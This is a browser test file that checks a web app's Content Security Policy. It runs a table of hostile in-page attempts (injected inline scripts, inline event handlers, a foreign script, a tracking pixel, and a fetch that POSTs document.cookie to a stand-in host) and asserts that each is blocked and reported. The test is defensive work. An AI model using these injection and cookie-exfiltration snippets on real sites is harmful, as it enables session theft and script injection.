import { describe, expect, it } from 'vitest';
import { useBrowser } from './browser-suite.js';

const browser = useBrowser();

const FOREIGN = 'https://assets.example.net';
const COPY_CDN = 'https://i18n-cdn.rovidera.ai';

// Each runs in the page; the answer says whether the page got what it asked for.
const HOSTILE: Array<[name: string, attempt: string, directive: string, blocked: string]> = [
  [
    'an injected inline script',
    `(() => { const s = document.createElement('script'); s.textContent = 'window.__ran = true'; document.body.append(s); return window.__ran === true; })()`,
    'script-src-elem',
    'inline',
  ],
  [
    'an inline event handler',
    `(() => { const holder = document.createElement('div'); holder.innerHTML = '<button onclick="window.__ran = true">go</button>'; document.body.append(holder); holder.firstChild.click(); return window.__ran === true; })()`,
    'script-src-attr',
    'inline',
  ],
  [
    'a script from another origin',
    `new Promise((done) => { const s = document.createElement('script'); s.src = '${FOREIGN}/take.js'; s.onload = () => done(true); s.onerror = () => done(false); document.body.append(s); })`,
    'script-src-elem',
    `${FOREIGN}/take.js`,
  ],
  [
    'an image from a foreign host',
    `new Promise((done) => { const img = new Image(); img.onload = () => done(true); img.onerror = () => done(false); img.src = '${FOREIGN}/pixel.png?id=1'; document.body.append(img); })`,
    'img-src',
    `${FOREIGN}/pixel.png?id=1`,
  ],
  [
    'a fetch to a foreign host',
    `fetch('${FOREIGN}/collect', { method: 'POST', body: document.cookie }).then(() => true, () => false)`,
    'connect-src',
    `${FOREIGN}/collect`,
  ],
  [
    'an inline style element',
    `(() => { const s = document.createElement('style'); s.textContent = 'body { display: none }'; document.head.append(s); return getComputedStyle(document.body).display === 'none'; })()`,
    'style-src-elem',
    'inline',
  ],
];

describe('the page policy refuses and reports', () => {
  it.each(HOSTILE)('%s', async (_name, attempt, directive, blocked) => {
    const view = await browser.open('/error', { bridge: false, viewport: { width: 800, height: 600 } });
    await view.page.locator('#app > *').first().waitFor();
    expect(await view.page.evaluate(attempt)).toBe(false);
    const refusals = await view.takeCspViolations();
    expect(refusals.filter((refusal) => refusal.kind === 'event')).toEqual([{ kind: 'event', directive, blocked, sample: expect.any(String) }]);
    // The engine also says so on the console, naming the directive the policy sets (script-src for script-src-elem).
    const consoleLines = refusals.filter((refusal) => refusal.kind === 'console').map((refusal) => refusal.blocked);
    expect(consoleLines.some((line) => line.includes(`${directive.replace(/-(elem|attr)$/, '')} `))).toBe(true);
  });
});

describe('what the pages need passes the policy', () => {
  const openPage = async () => {
    const view = await browser.open('/error', { bridge: false, viewport: { width: 800, height: 600 } });
    await view.page.locator('#app > *').first().waitFor();
    return view;
  };
  // Playwright sends this function to the page as source, so it cannot use variables of this
  // module; the address must come in as its argument. Both outcomes resolve, which lets a test
  // compare a failed load as a plain value.
  const loadImage = (src: string) =>
    new Promise<string>((done) => {
      const img = new Image();
      img.onload = () => done('loaded');
      img.onerror = () => done('failed');
      img.src = src;
      document.body.append(img);
    });

  it('a data: image loads', async () => {
    const view = await openPage();
    expect(await view.page.evaluate(loadImage, 'data:image/gif;base64,R0lGODlhAQABAAAAACwAAAAAAQABAAA=')).toBe('loaded');
  });

  it('an image from the copy CDN is asked for (no name resolves in the test browser)', async () => {
    const view = await openPage();
    const address = `${COPY_CDN}/orvane-local-app/pixel.png`;
    // Listening starts before the image is created, since a request sent earlier would be missed.
    // The 'failed' result below would look the same for a refused image; the request itself shows
    // that the policy let it through.
    const asked = view.page.waitForRequest(address);
    expect(await view.page.evaluate(loadImage, address)).toBe('failed');
    await asked;
  });

  it('the copy refresh asks the copy CDN', async () => {
    const view = await openPage();
    // From the start of a page load: the first one may have asked before this test listened.
    const asked = view.page.waitForRequest((request) => request.url().startsWith(`${COPY_CDN}/`));
    await view.page.reload();
    // Accepts one file name directly under the app's folder with a numeric `t` parameter, for
    // example `en.json?t=123`.
    expect((await asked).url()).toMatch(/^https:\/\/i18n-cdn\.rovidera\.ai\/orvane-local-app\/[\w-]+\.json\?t=\d+$/);
  });

  it('the title bar takes its colour and hides the icon sprite without inline styles', async () => {
    const view = await browser.open('/title-bar', { bridge: false });
    await view.page.locator('.title-bar').waitFor();
    const look = await view.page.evaluate(() => {
      const style = (element: Element) => {
        const computed = getComputedStyle(element);
        return { background: computed.backgroundColor, margin: computed.margin, overflow: computed.overflow };
      };
      const sprite = document.getElementById('__svg__icons__dom__')!.getBoundingClientRect();
      return {
        documents: [document.documentElement, document.body, document.getElementById('app')!].map(style),
        sprite: { width: sprite.width, height: sprite.height },
        inlineStyleElements: document.querySelectorAll('style').length,
      };
    });
    // Computed styles report colours as `rgb(...)`, so a stylesheet's `#0a0a0a` would appear in
    // this form. The root element, the body and `#app` must all match, and with no `style` element
    // in the document the look has to come from elsewhere.
    const bar = { background: 'rgb(10, 10, 10)', margin: '0px', overflow: 'hidden' };
    expect(look).toEqual({ documents: [bar, bar, bar], sprite: { width: 0, height: 0 }, inlineStyleElements: 0 });
  });
});
